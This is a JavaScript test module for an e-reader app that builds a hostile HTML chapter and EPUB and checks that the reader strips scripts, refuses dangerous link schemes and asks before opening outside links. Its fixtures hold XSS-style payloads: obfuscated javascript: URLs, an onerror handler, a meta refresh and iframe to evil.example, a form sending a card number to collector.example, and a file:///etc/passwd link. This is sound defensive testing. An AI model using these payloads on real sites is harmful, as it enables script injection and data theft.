// What a hostile creator would put into a chapter or a book, and the checks
// that it cannot act outside it: no script of theirs runs, no link opens
// without asking (web and mail links ask, showing the address that opens;
// every other scheme is refused), and the page or book never leaves its
// frame. Used by the journeys of the demo build and of the backend build.
//
//   await checkHostileChapter(page, session, 'chapter-demo');
//   await checkHostileBook(page, session, 'book-demo');

import assert from 'node:assert/strict';
import { createRequire } from 'node:module';
import { screenshot, seeText } from './journey.mjs';

const require = createRequire(import.meta.url);
const JSZip = require('jszip');

/** A small picture (a 1×1 PNG) for the image map, inline so the page needs no outside host. */
const PIXEL = 'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==';

/** What an attack would change in the app's own page, were it to run there. */
const OWNED = 'owned';
const steal = `parent.document.title='${OWNED}'`;

/** The hostile links of the chapter and the book, by their text, with the address the dialog must show (null: refused). */
export const HOSTILE_LINKS = [
  ['a web link', 'https://example.org/more?from=chapter', 'https://example.org/more?from=chapter'],
  ['a mail link', 'mailto:author@example.org', 'mailto:author@example.org'],
  ['a script link', `javascript:${steal}`, null],
  ['an encoded script link', `&#106;avascript:${steal}`, null],
  ['a script link with a tab', `java&#9;script:${steal}`, null],
  ['a script link with a line break', `java&#10;script:${steal}`, null],
  ['a data link', 'data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;', null],
  ['a vbscript link', 'vbscript:msgbox(1)', null],
  ['a file link', 'file:///etc/passwd', null],
  ['an intent link', 'intent://scan/#Intent;scheme=zxing;package=com.example;end', null],
  ['a phone link', 'tel:+911234567890', null],
];

const links = HOSTILE_LINKS.map(([text, href]) => `<p><a href="${href}">${text}</a></p>`).join('');

/** A chapter of HTML as a hostile creator would write it. */
export const HOSTILE_CHAPTER =
  '<h2>The first evening</h2>' +
  links +
  `<p><img src="${PIXEL}" usemap="#hill" width="240" height="48" alt="A map of the hill"></p>` +
  '<map name="hill"><area shape="rect" coords="0,0,240,48" href="https://example.org/area" alt="The hill"></map>' +
  '<svg width="240" height="40"><a xlink:href="https://example.org/svg"><text x="0" y="24">An SVG link</text></a></svg>' +
  `<img src="none.png" onerror="${steal}" alt="">` +
  `<script>${steal}</script>` +
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">' +
  '<iframe src="https://evil.example/frame"></iframe>' +
  '<form action="https://collector.example/send" method="get"><input name="card" value="1234"><button>Send it</button></form>' +
  '<p id="last">The end of the evening.</p>';

/**
 * Chromium reports the chapter's inline handlers while the cleaner parses the
 * chapter into a document of its own, and blocks them (they are removed
 * before the chapter is shown): the policy at work, expected of a chapter
 * that carries them.
 */
export const CLEANER_PARSE_REPORTS = [/^Executing inline event handler violates the following Content Security Policy directive/];

/** The refusal the message bar shows. */
const REFUSED = 'This link cannot be opened.';

/** The rule answers a tap with the refusal or the dialog, in the same update: once the refusal shows, no dialog may. */
async function noDialog(page) {
  assert.equal(await page.getByText('Open this link?').count(), 0);
}

/** A screenshot once the dialog's fade or the message bar's rise is over. */
async function settledScreenshot(page, name) {
  await page.waitForTimeout(500);
  await screenshot(page, name);
}

/** Taps `tap`, expects the dialog with `address`, then cancels it (and screenshots the dialog once as `shot`). */
async function expectAsked(page, tap, address, shot) {
  await tap();
  await seeText(page, 'Open this link?');
  await seeText(page, `It opens outside Tarnimo: ${address}`);
  if (shot) await settledScreenshot(page, shot);
  await page.getByRole('button', { name: 'Cancel' }).click();
  await page.getByText('Open this link?').waitFor({ state: 'detached' });
}

/** Taps `tap` and expects a new refusal in the message bar (each message is drawn afresh), without a dialog. */
async function expectRefused(page, tap) {
  await page.evaluate((text) => {
    for (const element of document.querySelectorAll('body *')) if (element.childElementCount === 0 && element.textContent === text) element.setAttribute('data-seen', '');
  }, REFUSED);
  await tap();
  await page.getByText(REFUSED, { exact: true }).and(page.locator(':not([data-seen])')).waitFor({ timeout: 10_000 });
  await noDialog(page);
}

/** Opening the address the dialog shows opens exactly that address, outside the app. */
async function expectOpened(page, session, tap, address) {
  await tap();
  await seeText(page, `It opens outside Tarnimo: ${address}`);
  const opened = page.context().waitForEvent('page');
  await page.getByRole('button', { name: 'Open', exact: true }).click();
  const popup = await opened;
  // The journeys reach no outside host: the blocked request is the evidence, and nothing else went out.
  for (let wait = 0; wait < 100 && session.externalRequests.length === 0; wait += 1) await page.waitForTimeout(100);
  await popup.close();
  assert.deepEqual(session.externalRequests, [address]);
  session.externalRequests.length = 0;
}

async function appUntouched(page, title) {
  assert.equal(await page.title(), title, 'no script of the chapter changed the app’s page');
}

/** The checks of a hostile chapter shown in the reader's chapter frame. */
export async function checkHostileChapter(page, session, shot) {
  const alerts = [];
  page.on('dialog', (dialog) => {
    alerts.push(dialog.message());
    void dialog.dismiss();
  });
  const frame = page.frameLocator('iframe[title="Chapter"]');
  await frame.getByText('The first evening').waitFor();
  await frame.getByText('The end of the evening.').waitFor();
  const title = await page.title();

  // Cleaned by parsing: nothing active is left in the page.
  assert.equal(await frame.locator('body').locator('script, form, input, button, iframe, meta, [onerror]').count(), 0);
  assert.equal(await frame.locator('a[href^="java"], a[href^="data:"], a[href^="vbscript:"], a[href^="file:"], a[href^="intent:"]').count(), 0);

  for (const [text, , address] of HOSTILE_LINKS) {
    const tap = () => frame.getByText(text, { exact: true }).click();
    if (address) await expectAsked(page, tap, address, text === 'a web link' ? `${shot}-ask` : null);
    else await expectRefused(page, tap);
  }
  // The image map's area and the drawing's link ask too.
  await expectAsked(page, () => frame.getByAltText('A map of the hill').click({ position: { x: 20, y: 20 } }), 'https://example.org/area');
  await expectAsked(page, () => frame.getByText('An SVG link').click(), 'https://example.org/svg', `${shot}-svg`);
  await expectRefused(page, () => frame.getByText('a script link', { exact: true }).click());
  await settledScreenshot(page, `${shot}-refused`);

  await expectOpened(page, session, () => frame.getByText('a web link', { exact: true }).click(), 'https://example.org/more?from=chapter');

  // The frame is still the chapter, and the app's page was never touched.
  await frame.getByText('The first evening').waitFor();
  const chapterFrame = page.frames().find((f) => f.url() === 'about:srcdoc');
  assert.ok(chapterFrame, 'the chapter frame still shows the chapter');
  await appUntouched(page, title);
  assert.deepEqual(alerts, []);
}

/** The files of a hostile EPUB 3: a chapter full of outside links, a chapter it links to, and a chapter after. */
export async function hostileBook() {
  const zip = new JSZip();
  zip.file('mimetype', 'application/epub+zip', { compression: 'STORE' });
  zip.file(
    'META-INF/container.xml',
    '<?xml version="1.0"?><container version="1.0" xmlns="urn:oasis:names:tc:opendocument:xmlns:container">' +
      '<rootfiles><rootfile full-path="OEBPS/content.opf" media-type="application/oebps-package+xml"/></rootfiles></container>',
  );
  zip.file(
    'OEBPS/content.opf',
    '<?xml version="1.0" encoding="UTF-8"?><package xmlns="http://www.idpf.org/2007/opf" version="3.0" unique-identifier="id">' +
      '<metadata xmlns:dc="http://purl.org/dc/elements/1.1/"><dc:identifier id="id">urn:uuid:0b8e2f4c-hostile-book</dc:identifier>' +
      '<dc:title>The Restless Book</dc:title><dc:language>en</dc:language><meta property="dcterms:modified">2024-01-01T00:00:00Z</meta></metadata>' +
      '<manifest><item id="nav" href="nav.xhtml" media-type="application/xhtml+xml" properties="nav"/>' +
      '<item id="c1" href="text/chapter-1.xhtml" media-type="application/xhtml+xml" properties="svg"/>' +
      '<item id="c2" href="text/chapter-2.xhtml" media-type="application/xhtml+xml"/></manifest>' +
      '<spine><itemref idref="c1"/><itemref idref="c2"/></spine></package>',
  );
  zip.file(
    'OEBPS/nav.xhtml',
    '<?xml version="1.0" encoding="UTF-8"?><html xmlns="http://www.w3.org/1999/xhtml" xmlns:epub="http://www.idpf.org/2007/ops"><head><title>Contents</title></head>' +
      '<body><nav epub:type="toc"><ol><li><a href="text/chapter-1.xhtml">One</a></li><li><a href="text/chapter-2.xhtml">Two</a></li></ol></nav></body></html>',
  );
  const xhtml = (title, head, body) =>
    '<?xml version="1.0" encoding="UTF-8"?><html xmlns="http://www.w3.org/1999/xhtml" xmlns:xlink="http://www.w3.org/1999/xlink">' +
    `<head><title>${title}</title>${head}</head><body>${body}</body></html>`;
  zip.file(
    'OEBPS/text/chapter-1.xhtml',
    xhtml(
      'One',
      '<meta http-equiv="refresh" content="0;url=https://evil.example/refresh"/>',
      '<h1>The restless chapter</h1>' +
        '<p><a href="https://example.org/book">a web link</a></p>' +
        '<p><a href="mailto:author@example.org">a mail link</a></p>' +
        `<p><a href="javascript:${steal}">a script link</a></p>` +
        '<p><a href="intent://scan/#Intent;scheme=zxing;end">an intent link</a></p>' +
        '<p><a href="chapter-2.xhtml">on to the quiet chapter</a></p>' +
        '<svg xmlns="http://www.w3.org/2000/svg" width="240" height="40"><a xlink:href="https://evil.example/svg"><text x="0" y="24">an SVG link</text></a></svg>' +
        `<p><img src="data:image/png;base64,${PIXEL.split(',')[1]}" usemap="#m" width="240" height="40" alt="a map"/></p>` +
        '<map name="m"><area shape="rect" coords="0,0,240,40" href="https://evil.example/area" alt="the map"/></map>' +
        '<iframe src="https://evil.example/frame"></iframe>',
    ),
  );
  zip.file('OEBPS/text/chapter-2.xhtml', xhtml('Two', '', '<h1>The quiet chapter</h1><p>Nothing happens here.</p>'));
  return zip.generateAsync({ type: 'nodebuffer', mimeType: 'application/epub+zip' });
}

/** The checks of the hostile book open in the reader. */
export async function checkHostileBook(page, session, shot) {
  const book = page.frameLocator('[data-testid="epub-view"] iframe').first();
  await book.getByText('The restless chapter').waitFor({ timeout: 20_000 });
  const title = await page.title();
  assert.equal(await book.locator('iframe, meta[http-equiv="refresh"]').count(), 0, 'no refresh or nested frame reached the book');

  await expectAsked(page, () => book.getByText('an SVG link').click(), 'https://evil.example/svg', `${shot}-svg`);
  await expectAsked(page, () => book.getByAltText('a map').click({ position: { x: 20, y: 20 } }), 'https://evil.example/area');
  await expectAsked(page, () => book.getByText('a web link').click(), 'https://example.org/book');
  await expectAsked(page, () => book.getByText('a mail link').click(), 'mailto:author@example.org');
  await expectRefused(page, () => book.getByText('a script link').click());
  await expectRefused(page, () => book.getByText('an intent link').click());

  // Still the book, in its own frame; nothing of the app's page changed.
  await book.getByText('The restless chapter').waitFor();
  assert.ok(page.frames().every((f) => f === page.mainFrame() || f.url() === 'about:srcdoc'), `frames: ${page.frames().map((f) => f.url())}`);
  await appUntouched(page, title);

  // A link within the book opens its chapter.
  await book.getByText('on to the quiet chapter').click();
  await page.waitForFunction(
    () => [...document.querySelectorAll('[data-testid="epub-view"] iframe')].some((f) => f.contentDocument?.body?.innerText.includes('The quiet chapter')),
    null,
    { timeout: 10_000 },
  );
  await settledScreenshot(page, `${shot}-inside`);
}
